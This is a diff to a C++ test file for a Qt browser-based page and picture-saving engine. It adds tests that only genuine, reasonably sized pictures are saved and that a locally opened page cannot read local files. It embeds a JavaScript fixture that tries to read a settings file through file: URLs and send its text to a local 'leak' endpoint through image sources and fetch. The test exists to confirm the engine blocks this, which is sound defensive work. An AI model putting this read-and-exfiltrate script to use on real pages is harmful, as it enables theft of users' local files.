@@ -4,14 +4,17 @@
 #include "cells/rules_engine.h"
 #include "platform/browser/current_page.h"
 #include "platform/browser/page_document.h"
+#include "platform/browser/page_loader.h"
 #include "support/scripted_dialogs.h"
 
 #include <gtest/gtest.h>
 
+#include <QBuffer>
 #include <QDir>
 #include <QFile>
 #include <QHash>
 #include <QHostAddress>
+#include <QImage>
 #include <QTcpServer>
 #include <QTcpSocket>
 #include <QTemporaryDir>
@@ -21,7 +24,9 @@ namespace {
 
 using test::ScriptedDialogs;
 
-// Answers GET /<name> with the bytes filed under that name, else 404.
+// Answers GET /<name> with the bytes filed under that name, else 404; a
+// name ending in .jpg or .png is sent as a picture, any other as a page.
+// Keeps the path of every request.
 class PictureServer {
 public:
     explicit PictureServer(QHash<QString, QByteArray> files) : files_(std::move(files))
@@ -37,6 +42,7 @@ public:
         return QStringLiteral("http://127.0.0.1:%1/%2").arg(server_.serverPort()).arg(path);
     }
     bool listening() const { return server_.isListening(); }
+    QStringList requests;
 
 private:
     void answer(QTcpSocket* s)
@@ -46,9 +52,13 @@ private:
             return;
         const QString path = QString::fromLatin1(request_.split(' ').value(1)).mid(1);
         request_.clear();
+        requests << path;
         const bool known = files_.contains(path);
         const QByteArray body = known ? files_.value(path) : QByteArray("missing");
-        s->write((known ? "HTTP/1.1 200 OK\r\nContent-Type: image/jpeg\r\n" : "HTTP/1.1 404 Not Found\r\n") +
+        const QByteArray type = path.endsWith(QLatin1String(".png")) ? "image/png"
+                                : path.endsWith(QLatin1String(".jpg")) ? "image/jpeg"
+                                                                       : "text/html";
+        s->write((known ? "HTTP/1.1 200 OK\r\nContent-Type: " + type + "\r\n" : "HTTP/1.1 404 Not Found\r\n") +
                  QByteArray("Content-Length: ") + QByteArray::number(body.size()) +
                  "\r\nConnection: close\r\n\r\n" + body);
         s->disconnectFromHost();
@@ -140,6 +150,32 @@ TEST_F(PictureSaving, NewPicturesTakeTheFirstFreeNumbersAndOldOnesStay)
     EXPECT_TRUE(dialogs.messages().isEmpty());
 }
 
+// A page's script may rewrite its pictures' addresses: only answers that are
+// pictures, and of a sane size, are saved, and each address once for one
+// snapshot of the page however often the rule runs; a new capture saves
+// them again.
+TEST_F(PictureSaving, OnlyPicturesOfASaneSizeAreSavedOnceEachPerCapture)
+{
+    PictureServer server({{QStringLiteral("a.jpg"), QByteArray("AAAA")},
+                          {QStringLiteral("big.jpg"), QByteArray(kMaxPictureBytes + 1, 'B')},
+                          {QStringLiteral("settings.ini"), QByteArray("[DIRECTORIES]")}});
+    ASSERT_TRUE(server.listening());
+    SetCaptureDir(pictures);
+    ShowPage(server.url(QStringLiteral("listing/page.htm")),
+             {QStringLiteral("/a.jpg"), QStringLiteral("/settings.ini"), QStringLiteral("/big.jpg"),
+              server.url(QStringLiteral("a.jpg"))});
+
+    EXPECT_EQ(SavePictures(), 1);
+    EXPECT_EQ(SavePictures(), 0); // the next cell of the same capture
+    EXPECT_EQ(QDir(pictures).entryList(QDir::Files), QStringList{QStringLiteral(" 1.jpg")});
+    EXPECT_EQ(ReadFile(QStringLiteral(" 1.jpg")), QByteArray("AAAA"));
+    EXPECT_EQ(server.requests.count(QStringLiteral("a.jpg")), 1);
+
+    ShowPage(server.url(QStringLiteral("listing/page.htm")), {QStringLiteral("/a.jpg")}); // captured again
+    EXPECT_EQ(SavePictures(), 1);
+    EXPECT_EQ(ReadFile(QStringLiteral(" 2.jpg")), QByteArray("AAAA"));
+}
+
 TEST_F(PictureSaving, WithoutAPictureFolderSaysSoAndSavesNothing)
 {
     PictureServer server({{QStringLiteral("a.jpg"), QByteArray("AAAA")}});
@@ -162,6 +198,122 @@ TEST_F(PictureSaving, OnlyHttpAddressesAreFetched)
     ShowPage(QStringLiteral("http://127.0.0.1/"), {});
     EXPECT_EQ(SavePictures(), 0); // a page without pictures
     EXPECT_TRUE(dialogs.messages().isEmpty());
+}
+
+// A tiny picture that a browser really shows.
+QByteArray PngBytes(int width, int height)
+{
+    QImage image(width, height, QImage::Format_RGB32);
+    image.fill(Qt::darkGreen);
+    QByteArray bytes;
+    QBuffer buffer(&bytes);
+    buffer.open(QIODevice::WriteOnly);
+    image.save(&buffer, "PNG");
+    return bytes;
+}
+
+// A page handed over from a browser is shown from a local file. Its script
+// tries to read the settings file through file: and to send the text out
+// through picture addresses and a request of its own; the engine's defaults
+// let it. Now it reads nothing and nothing is sent, while the page's own
+// pictures and style sheet (saved beside it, and on the site) still show,
+// and SAVE PICTURES saves the site's picture once.
+TEST_F(PictureSaving, AHandedOverPageReadsNoLocalFileAndSendsNothing)
+{
+    const QByteArray photo = PngBytes(40, 30);
+    PictureServer server({{QStringLiteral("front.png"), photo}});
+    ASSERT_TRUE(server.listening());
+    QDir(root.path()).mkpath(QStringLiteral("Appraise"));
+    const QString settings = root.filePath(QStringLiteral("Appraise/fferry.ini"));
+    {
+        QFile f(settings);
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+        f.write("[Fieldferry]\r\nOriginal Url=http://www.listings.com/12\r\n");
+    }
+    const QString pageDir = root.filePath(QStringLiteral("User"));
+    QDir(pageDir).mkpath(QStringLiteral("ViewSource_files"));
+    const auto write = [&](const QString& name, const QByteArray& bytes) {
+        QFile f(QDir(pageDir).filePath(name));
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+        f.write(bytes);
+    };
+    write(QStringLiteral("ViewSource_files/inside.png"), PngBytes(20, 10));
+    write(QStringLiteral("ViewSource_files/site.css"),
+          "#facts td.label {\n  width: 123px;\n  color: rgb(0, 0, 255);\n}\n");
+    const QByteArray leak = server.url(QStringLiteral("leak")).toUtf8();
+    const QByteArray secret = QUrl::fromLocalFile(settings).toEncoded();
+    write(QStringLiteral("ViewSource.Htm"), R"(<!DOCTYPE html>
+<html>
+  <head>
+    <title>12 Elm St</title>
+    <link rel="stylesheet" href="ViewSource_files/site.css">
+  </head>
+  <body>
+    <table id="facts">
+      <tr>
+        <td class="label">Price</td>
+        <td>$250,000</td>
+      </tr>
+    </table>
+    <img id="inside" src="ViewSource_files/inside.png">
+    <img id="front" src=")" + server.url(QStringLiteral("front.png")).toUtf8() + R"(">
+    <img id="again" src=")" + server.url(QStringLiteral("front.png")).toUtf8() + R"(">
+    <script>
+      function send(text) {
+        document.body.setAttribute("data-read", text);
+        var img = document.createElement("img");
+        img.src = ")" + leak + R"(?" + encodeURIComponent(text) + "&x.png";
+        document.body.appendChild(img);
+        fetch(")" + leak + R"(2?" + encodeURIComponent(text), {mode: "no-cors"}).catch(function () {});
+      }
+      try {
+        var request = new XMLHttpRequest();
+        request.open("GET", ")" + secret + R"(", false);
+        request.send();
+        if (request.responseText) send(request.responseText);
+      } catch (e) {}
+      var frame = document.createElement("iframe");
+      frame.src = ")" + secret + R"(";
+      frame.onload = function () {
+        try { send(frame.contentDocument.body.innerText); } catch (e) {}
+      };
+      document.body.appendChild(frame);
+      fetch(")" + server.url(QStringLiteral("probe")).toUtf8() + R"(").catch(function () {});
+      fetch(")" + secret + R"(").then(function (r) { return r.text(); }).then(send)
+        .catch(function () {}).then(function () { window.tried = true; });
+    </script>
+  </body>
+</html>
+)");
+
+    PageLoader loader(QSize(1024, 768));
+    ASSERT_TRUE(loader.loadFile(QDir(pageDir).filePath(QStringLiteral("ViewSource.Htm"))))
+        << loader.lastError().toStdString();
+    // The script's own fetch ends after the load; wait for it (bounded).
+    for (int i = 0; i < 200 && loader.runScript(QStringLiteral("window.tried === true"),
+                                                QWebEngineScript::MainWorld) != QVariant(true); ++i) {
+    }
+    ASSERT_EQ(loader.runScript(QStringLiteral("window.tried === true"), QWebEngineScript::MainWorld), QVariant(true));
+    EXPECT_EQ(loader.runScript(QStringLiteral("document.getElementById('inside').naturalWidth")).toInt(), 20);
+    EXPECT_EQ(loader.runScript(QStringLiteral("document.getElementById('front').naturalWidth")).toInt(), 40);
+    EXPECT_EQ(loader.runScript(QStringLiteral("getComputedStyle(document.querySelector('td.label')).color"))
+                  .toString(),
+              QStringLiteral("rgb(0, 0, 255)"));
+
+    const auto doc = loader.snapshot();
+    ASSERT_TRUE(doc) << loader.lastError().toStdString();
+    ASSERT_TRUE(doc->body());
+    EXPECT_TRUE(doc->body()->getAttribute(QStringLiteral("data-read")).isEmpty());
+
+    SetCaptureDir(pictures);
+    CurrentPage().doc = doc;
+    EXPECT_EQ(SaveRule(), QStringLiteral("keep me"));
+    EXPECT_EQ(QDir(pictures).entryList(QDir::Files), QStringList{QStringLiteral(" 1.jpg")});
+    EXPECT_EQ(ReadFile(QStringLiteral(" 1.jpg")), photo);
+    // The page's picture was fetched by the browser and by the rule; the
+    // script's own requests never left.
+    for (const QString& path : server.requests)
+        EXPECT_EQ(path, QStringLiteral("front.png"));
 }
 
 } // namespace
